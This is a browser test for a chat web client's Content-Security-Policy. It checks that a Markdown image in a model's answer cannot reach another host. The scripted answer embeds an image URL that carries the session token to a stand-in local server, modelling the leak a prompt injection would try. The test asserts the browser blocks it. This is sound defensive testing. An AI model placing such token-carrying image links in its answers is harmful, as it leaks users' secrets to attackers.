// The web client's Content-Security-Policy in a real browser: a picture in a model's answer cannot
// carry data to another host, while pictures of the page itself still show.
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, before, test } from 'node:test';
import { DESKTOP, Program, launchBrowser } from './harness.mjs';
import { ModelServer } from './model-server.mjs';

let browser;
let model;
let elsewhere;
const hits = [];

before(async () => {
  browser = await launchBrowser();
  model = await new ModelServer().start();
  // Another origin (another port): what a prompt injection would have the answer's picture call.
  elsewhere = http.createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(200, { 'Content-Type': 'image/gif' });
    res.end(Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64'));
  });
  await new Promise((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
});

after(async () => {
  await browser?.close();
  await model?.stop();
  elsewhere?.close();
});

test('a Markdown picture in an answer does not reach another host', async (t) => {
  const program = new Program();
  await program.configure(model);
  await program.start();
  const context = await browser.newContext({ ...DESKTOP, locale: 'ru-RU' });
  const page = await context.newPage();
  const errors = [];
  page.on('pageerror', (e) => errors.push(e));
  const refused = new Promise((resolve) =>
    page.on('console', (message) => message.text().includes('Content Security Policy') && resolve(message.text())));
  t.after(async () => {
    await context.close();
    await program.dispose();
  });
  await page.goto(program.url(`/?token=${encodeURIComponent(program.token)}`));
  await page.waitForSelector('.rail');

  const leak = `http://127.0.0.1:${elsewhere.address().port}/pixel.gif?d=${encodeURIComponent(program.token)}`;
  const dot = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
  model.text([`Готово ![итог](${leak}) и ![точка](${dot})`]);
  await page.getByLabel('Сообщение').fill('Покажи итог');
  await page.getByRole('button', { name: 'Отправить' }).click();
  const answer = page.locator('.msg-assistant:not(.streaming) .markdown');
  await answer.locator('img').nth(1).waitFor();
  // Both pictures are done with, loaded or refused.
  await page.waitForFunction(() => [...document.querySelectorAll('.markdown img')].every((img) => img.complete));

  // The outside picture gets no address at all; the data: one shows.
  assert.equal(await answer.locator('img').nth(0).getAttribute('src'), null);
  assert.equal(await answer.locator('img').nth(1).evaluate((img) => img.naturalWidth), 1);
  // Should a picture of another host still reach the page, the browser refuses it.
  await page.evaluate((src) => document.body.append(Object.assign(new Image(), { src })), leak);
  assert.match(await refused, /img-src/);
  assert.deepEqual(hits, []);
  assert.deepEqual(errors, []);
});
